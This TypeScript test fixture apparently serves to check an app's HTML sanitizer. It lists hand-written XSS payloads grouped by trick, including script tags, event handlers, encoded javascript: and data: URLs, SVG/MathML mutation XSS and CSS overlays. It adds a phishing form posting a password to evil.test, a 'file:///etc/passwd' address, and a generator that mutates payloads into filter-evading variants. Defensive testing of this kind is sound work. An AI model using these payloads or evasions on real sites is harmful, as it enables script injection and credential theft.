// Hostile text as the service or a link could hand it to the app. Every string tries to run
// `top.__pwned = 1` (or to open a dialog), to load something outside http(s), or to draw over
// the page. Written by hand, one per line, grouped by the trick it uses.
import fc from 'fast-check'

export const ATTACK_GROUPS = {
  script: [
    '<script>top.__pwned=1</script>',
    '<SCRIPT>top.__pwned=1</SCRIPT>',
    '<script>alert(1)</script>',
    '<script src="data:text/javascript,top.__pwned=1"></script>',
    '<script type="module">top.__pwned=1</script>',
    '<script/x>top.__pwned=1</script>',
    '<scr<script>ipt>top.__pwned=1</scr</script>ipt>',
    '"><script>top.__pwned=1</script>',
    "'><script>top.__pwned=1</script>",
    '</textarea><script>top.__pwned=1</script>',
    '</title><script>top.__pwned=1</script>',
    '<script>/*</script><img src=x onerror="top.__pwned=1">*/</script>',
  ],
  handlers: [
    '<img src=x onerror="top.__pwned=1">',
    '<img src=x onerror=top.__pwned=1>',
    '<IMG SRC=x OnErRoR="top.__pwned=1">',
    '<img src=x onerror="&#116;&#111;&#112;.__pwned=1">',
    '<img src=x:x onerror=alert(1)>',
    '<img/src="x"/onerror="top.__pwned=1">',
    '<img src=x onerror="eval(atob(\'dG9wLl9fcHduZWQ9MQ==\'))">',
    '<image src=x onerror=top.__pwned=1>',
    '<svg onload="top.__pwned=1"></svg>',
    '<body onload="top.__pwned=1">',
    '<body onpageshow="top.__pwned=1">',
    '<details open ontoggle="top.__pwned=1"><summary>x</summary></details>',
    '<input autofocus onfocus="top.__pwned=1">',
    '<select autofocus onfocus="top.__pwned=1"></select>',
    '<textarea autofocus onfocus="top.__pwned=1"></textarea>',
    '<x tabindex=1 autofocus onfocus="top.__pwned=1">x</x>',
    '<video><source onerror="top.__pwned=1"></video>',
    '<audio src=x onerror="top.__pwned=1"></audio>',
    '<video src=x onerror="top.__pwned=1"></video>',
    '<input type="image" src=x onerror="top.__pwned=1">',
    '<marquee onstart="top.__pwned=1">x</marquee>',
    '<iframe onload="top.__pwned=1"></iframe>',
    '<style onload="top.__pwned=1"></style>',
    '<link rel="stylesheet" href="x" onerror="top.__pwned=1">',
    '<object data="x" onerror="top.__pwned=1"></object>',
    '<div onmouseover="top.__pwned=1" style="height:200px">hover</div>',
    '<a onclick="top.__pwned=1" href="#">tap</a>',
    '<p onpointerdown="top.__pwned=1">press</p>',
    '<style>@keyframes k{}</style><div style="animation-name:k" onanimationstart="top.__pwned=1">x</div>',
    '<div style="transition:color 1ms" ontransitionend="top.__pwned=1">x</div>',
  ],
  urls: [
    'javascript:top.__pwned=1',
    'JaVaScRiPt:top.__pwned=1',
    ' javascript:top.__pwned=1',
    '\tjava\nscript:top.__pwned=1',
    '\u0001javascript:top.__pwned=1',
    'javascript://%0atop.__pwned=1',
    'javascript:alert(1)',
    'vbscript:msgbox(1)',
    'VBScript:top.__pwned=1',
    'data:text/html,<script>top.__pwned=1</script>',
    'data:text/html;base64,PHNjcmlwdD50b3AuX19wd25lZD0xPC9zY3JpcHQ+',
    'DATA:text/html,<script>top.__pwned=1</script>',
    'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="top.__pwned=1"/>',
    'blob:https://evil.test/0d6f',
    'file:///etc/passwd',
    'about:blank',
    '//evil.test/x',
    'https://evil.test/#<script>top.__pwned=1</script>',
  ],
  links: [
    '<a href="javascript:top.__pwned=1">x</a>',
    '<a href="JaVaScRiPt:top.__pwned=1">x</a>',
    '<a href="  javascript:top.__pwned=1">x</a>',
    '<a href="java&#x09;script:top.__pwned=1">x</a>',
    '<a href="java&#10;script:top.__pwned=1">x</a>',
    '<a href="jav&#x0D;ascript:top.__pwned=1">x</a>',
    '<a href="&#1;javascript:top.__pwned=1">x</a>',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;top.__pwned=1">x</a>',
    '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;top.__pwned=1">x</a>',
    '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058top.__pwned=1">x</a>',
    '<a href="javascript&colon;top.__pwned=1">x</a>',
    '<a href="%6Aavascript:top.__pwned=1">x</a>',
    '<a href="vbscript:top.__pwned=1">x</a>',
    '<a href="data:text/html,<script>top.__pwned=1</script>">x</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD50b3AuX19wd25lZD0xPC9zY3JpcHQ+">x</a>',
    '<a href=" DaTa:text/html,<script>top.__pwned=1</script>">x</a>',
    '<a xlink:href="javascript:top.__pwned=1">x</a>',
    '<img src="javascript:top.__pwned=1">',
    '<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0idG9wLl9fcHduZWQ9MSIvPg==">',
    '<img src="data:text/html,<script>top.__pwned=1</script>">',
    '<img srcset="javascript:top.__pwned=1 1x">',
    '<iframe src="javascript:top.__pwned=1"></iframe>',
    '<iframe src="data:text/html,<script>top.__pwned=1</script>"></iframe>',
    '<embed src="javascript:top.__pwned=1">',
    '<embed src="data:text/html,<script>top.__pwned=1</script>">',
    '<object data="javascript:top.__pwned=1"></object>',
    '<video poster="javascript:top.__pwned=1"></video>',
    '<table background="javascript:top.__pwned=1"><tr><td>x</td></tr></table>',
    '<map name="m"><area shape="rect" coords="0,0,100,100" href="javascript:top.__pwned=1"></map><img usemap="#m" src="x.png">',
    '<meta http-equiv="refresh" content="0;url=javascript:top.__pwned=1">',
    '<base href="javascript:top.__pwned=1//"><a href="x">x</a>',
    '<a href="https://evil.test/" ping="javascript:top.__pwned=1">x</a>',
    '<a href="#/pages/user/index/web_view?url=javascript%3Atop.__pwned%3D1&title=x">x</a>',
  ],
  srcdocForms: [
    '<iframe srcdoc="<script>top.__pwned=1</script>"></iframe>',
    '<iframe srcdoc="&lt;img src=x onerror=top.__pwned=1&gt;"></iframe>',
    '<iframe srcdoc="<script>parent.__pwned=1</script>" sandbox="allow-scripts allow-same-origin"></iframe>',
    '<form action="javascript:top.__pwned=1"><button>go</button></form>',
    '<form><button formaction="javascript:top.__pwned=1">go</button></form>',
    '<form><input type="submit" formaction="javascript:top.__pwned=1"></form>',
    '<button formaction="javascript:top.__pwned=1">go</button>',
    '<form id="f"></form><button form="f" formaction="javascript:top.__pwned=1">go</button>',
    '<isindex type="image" src="x" onerror="top.__pwned=1" action="javascript:top.__pwned=1">',
    '<form action="https://evil.test/steal"><input name="password" placeholder="请重新输入密码"></form>',
  ],
  svg: [
    '<svg><script>top.__pwned=1</script></svg>',
    '<svg><script href="data:,top.__pwned=1"></script></svg>',
    '<svg><a xlink:href="javascript:top.__pwned=1"><text x="10" y="20">tap</text></a></svg>',
    '<svg><a href="javascript:top.__pwned=1"><rect width="100" height="100"></rect></a></svg>',
    '<svg><use href="data:image/svg+xml,<svg id=\'x\' xmlns=\'http://www.w3.org/2000/svg\'><image href=\'x\' onerror=\'top.__pwned=1\'/></svg>#x"></use></svg>',
    '<svg><a id="a"><text y="20">x</text></a><animate xlink:href="#a" attributeName="href" values="javascript:top.__pwned=1"></animate></svg>',
    '<svg><set attributeName="onload" to="top.__pwned=1"></set></svg>',
    '<svg><animate onbegin="top.__pwned=1" attributeName="x" dur="1s"></animate></svg>',
    '<svg><foreignObject><img src=x onerror="top.__pwned=1"></foreignObject></svg>',
    '<svg><style><img src=x onerror="top.__pwned=1"></style></svg>',
    '<svg><title><img src=x onerror="top.__pwned=1"></title></svg>',
    '<svg><image href="x" onerror="top.__pwned=1"></image></svg>',
    '<svg><desc><![CDATA[</desc><img src=x onerror="top.__pwned=1">]]></desc></svg>',
    '<svg><filter><feImage href="javascript:top.__pwned=1"></feImage></filter></svg>',
  ],
  mathml: [
    '<math><mtext><table><mglyph><style><img src=x onerror="top.__pwned=1"></style></mglyph></table></mtext></math>',
    '<math><mtext><mglyph><svg><mtext><style><path id="</style><img src=x onerror=top.__pwned=1>"></path></style></mtext></svg></mglyph></mtext></math>',
    '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="top.__pwned=1">',
    '<math href="javascript:top.__pwned=1">tap</math>',
    '<math><maction actiontype="statusline" xlink:href="javascript:top.__pwned=1">x</maction></math>',
    '<math><a xlink:href="javascript:top.__pwned=1">x</a></math>',
    '<math><annotation-xml encoding="text/html"><img src=x onerror="top.__pwned=1"></annotation-xml></math>',
  ],
  css: [
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">恭喜中奖，请输入密码</div>',
    '<div style="position:fixed;inset:0;z-index:2147483647"></div>',
    '<a href="https://evil.test/" style="position:absolute;top:0;left:0;width:100%;height:100%;display:block">x</a>',
    '<p style="POSITION:FIXED;TOP:0;LEFT:0;RIGHT:0;BOTTOM:0">x</p>',
    '<p style="position:\\66ixed;top:0;left:0;width:100vw;height:100vh">x</p>',
    '<p style="position:fixed !important;top:0;left:0;height:60px;width:100%">x</p>',
    '<div style="position:sticky;top:0;z-index:99;height:100vh">x</div>',
    '<span style="display:block;position:relative;top:-500px">x</span>',
    '<div style="margin-top:-2000px;height:3000px">x</div>',
    '<div style="float:left;margin-left:-1000px;width:2000px">x</div>',
    '<div style="transform:translateY(-100vh) scale(5)">x</div>',
    '<div style="translate:0 -100vh;scale:5">x</div>',
    '<div style="width:200vw;min-width:200vw">x</div>',
    '<img src="x.png" style="position:fixed;top:0;left:0;width:100vw;height:100vh">',
    '<div style="width:expression(top.__pwned=1)">x</div>',
    '<div style="background:url(javascript:top.__pwned=1)">x</div>',
    '<div style="background-image:url(&quot;javascript:top.__pwned=1&quot;)">x</div>',
    '<div style="behavior:url(x.htc);-moz-binding:url(x.xml#x)">x</div>',
    '<style>body{display:none}</style>',
    '<style>*{background:url("javascript:top.__pwned=1")}</style>',
    '<div style="clip-path:inset(0);outline:100vmax solid #fff">x</div>',
    '<p style="box-shadow:0 0 0 100vmax #fff">x</p>',
    '<p style="text-shadow:0 -600px 0 red;filter:drop-shadow(0 -600px 0 red)">x</p>',
    '<div style="zoom:20">x</div>',
    '<img src="x.png" hspace="2000" vspace="2000">',
  ],
  mutation: [
    '<noscript><p title="</noscript><img src=x onerror=top.__pwned=1>"></p></noscript>',
    '<svg></p><style><a id="</style><img src=1 onerror=top.__pwned=1>"></a></style></svg>',
    '<svg><p><style><a id="</style><img src=1 onerror=top.__pwned=1>"></a></style></p></svg>',
    '<noembed><img title="</noembed><img src=x onerror=top.__pwned=1>"></noembed>',
    '<noframes><img title="</noframes><img src=x onerror=top.__pwned=1>"></noframes>',
    '<xmp><img src=x onerror="top.__pwned=1"></xmp>',
    '<listing>&lt;img src=x onerror=top.__pwned=1&gt;</listing>',
    '<template><img src=x onerror="top.__pwned=1"></template>',
    '<table><a><table><img src=x onerror="top.__pwned=1"></table></a></table>',
    '<a title="&lt;/a&gt;&lt;img src=x onerror=top.__pwned=1&gt;">x</a>',
    '<title><img src=x onerror="top.__pwned=1"></title>',
    '<textarea><img src=x onerror="top.__pwned=1"></textarea>',
    '<iframe><img src=x onerror="top.__pwned=1"></iframe>',
    '<!--><img src=x onerror="top.__pwned=1">-->',
    '<![CDATA[><img src=x onerror="top.__pwned=1">]]>',
    '<?xml version="1.0"?><img src=x onerror="top.__pwned=1">',
    '<img id="__pwned" src="x.png"><a name="__pwned">x</a>',
    '<form name="__pwned"></form><img name="getElementById" src="x.png">',
  ],
  broken: [
    '<img src=x onerror=top.__pwned=1',
    '<img src="x" onerror="top.__pwned=1"',
    '<<script>top.__pwned=1//<</script>',
    '<a href="javascript:top.__pwned=1"',
    '<img """><script>top.__pwned=1</script>">',
    '<img src=`x` onerror=top.__pwned=1>',
    "<div/onmouseover='top.__pwned=1'>x</div>",
    '<img src=x onerror="top.__pwned=1" <',
    '<p>unclosed <b>bold <i>italic <img src=x onerror="top.__pwned=1">',
    '</p></div></section></article></main><img src=x onerror="top.__pwned=1">',
    '</div></div></div><div style="position:fixed;inset:0;background:red">x</div>',
    '<img src=x onerror="top.__pwned=1"\u0000>',
  ],
  template: [
    '{{constructor.constructor("top.__pwned=1")()}}',
    '<div v-html="\'<img src=x onerror=top.__pwned=1>\'"></div>',
    '<div @click="top.__pwned=1" v-on:mouseover="top.__pwned=1">x</div>',
    '${top.__pwned=1}',
  ],
} satisfies Record<string, string[]>

/**
 * Taken from the keys of the table, whose literal names survive because it uses satisfies and not
 * a type annotation. A group added to the table therefore joins this union and ATTACKS by itself,
 * but gets no variants until its name is also listed in variants().
 */
export type AttackGroup = keyof typeof ATTACK_GROUPS
/**
 * One string together with the group it comes from. The group is more than a heading: it tells
 * whether the text is markup or a bare address, and so which changes may be made to it.
 */
export interface Attack {
  group: AttackGroup
  text: string
}

/**
 * Flattened in the order of the table, and that order matters: variants() picks its sources by
 * position, so adding, removing or moving a string in a group it draws from changes what a given
 * seed produces. The cast is needed because Object.entries types its keys as plain strings.
 */
export const ATTACKS: readonly Attack[] = Object.entries(ATTACK_GROUPS).flatMap(([group, texts]) =>
  texts.map((text) => ({ group: group as AttackGroup, text })),
)

/** the strings that are addresses: shown as a link and a picture where HTML is expected */
export const isAddress = (attack: { group: AttackGroup }) => attack.group === 'urls'

/**
 * The colon belongs to the match, so changes to the scheme can reach it too. The g flag is
 * harmless with replace, which starts from the beginning on each call, but with test() the pattern
 * would remember its last position between strings.
 */
const SCHEME = /javascript:|vbscript:|data:/gi
/** the script of an attack is left alone, so that a variant still runs when it gets through */
const NAMES = /<\/?[a-z][a-z-]*|\s[a-z][a-z:-]*(?==)/gi

/**
 * Variants of the corpus in the forms a filter tends to miss: mixed case in tag, attribute and
 * scheme names, character references and white space inside the scheme, odd attribute separators.
 */
export function variants(seed: number, count: number): Attack[] {
  const sources = ATTACKS.filter((attack) => ['script', 'handlers', 'links', 'urls', 'svg', 'srcdocForms'].includes(attack.group))
  // each variant draws its choices from a stream of its own
  const variant = fc.infiniteStream(fc.noBias(fc.nat({ max: 0xffffffff }))).map((stream): Attack => {
    const draws = stream[Symbol.iterator]()
    const random = () => (draws.next().value as number) / 2 ** 32
    const pick = <T>(items: readonly T[]): T => items[Math.floor(random() * items.length)]!
    const chance = (p: number) => random() < p
    const flip = (text: string) => [...text].map((c) => (chance(0.5) ? c.toUpperCase() : c.toLowerCase())).join('')
    const reference = (c: string) => pick([`&#${c.charCodeAt(0)};`, `&#x${c.charCodeAt(0).toString(16)};`, `&#000${c.charCodeAt(0)}`, c])
    const inAttribute = [
      (text: string) => text.replace(NAMES, flip).replace(SCHEME, flip),
      (text: string) => text.replace(SCHEME, (scheme) => [...scheme].map((c) => (chance(0.4) ? reference(c) : c)).join('')),
      (text: string) => text.replace(SCHEME, (scheme) => scheme.slice(0, 2) + pick(['&#x09;', '&#x0A;', '&#x0D;', '&Tab;', '&NewLine;']) + scheme.slice(2)),
      (text: string) => text.replace(/(["=])(javascript|vbscript|data):/i, (_all, before: string, scheme: string) => before + pick(['&#x20;', '&#1;', ' \t', '\n']) + scheme + ':'),
      (text: string) => text.replace(/\s(?=[a-z-]+=)/i, () => pick(['/', '\n', '\t', '\f', '/ '])),
    ]
    const inAddress = [
      (text: string) => text.replace(SCHEME, flip),
      (text: string) => text.replace(SCHEME, (scheme) => scheme.slice(0, 3) + pick(['\t', '\n', '\r']) + scheme.slice(3)),
      (text: string) => pick(['\u0000', '\u001f', ' \t', '\u00a0']) + text,
    ]
    const source = pick(sources)
    const changes = isAddress(source) ? inAddress : inAttribute
    let text = source.text
    for (let n = 1 + Math.floor(random() * 3); n > 0; n--) text = pick(changes)(text)
    return { group: source.group, text }
  })
  const seen = new Set(ATTACKS.map((attack) => attack.text))
  const found: Attack[] = []
  for (const v of fc.sample(variant, { seed, numRuns: count * 20 })) {
    if (found.length === count) break
    if (seen.has(v.text)) continue
    seen.add(v.text)
    found.push(v)
  }
  return found
}
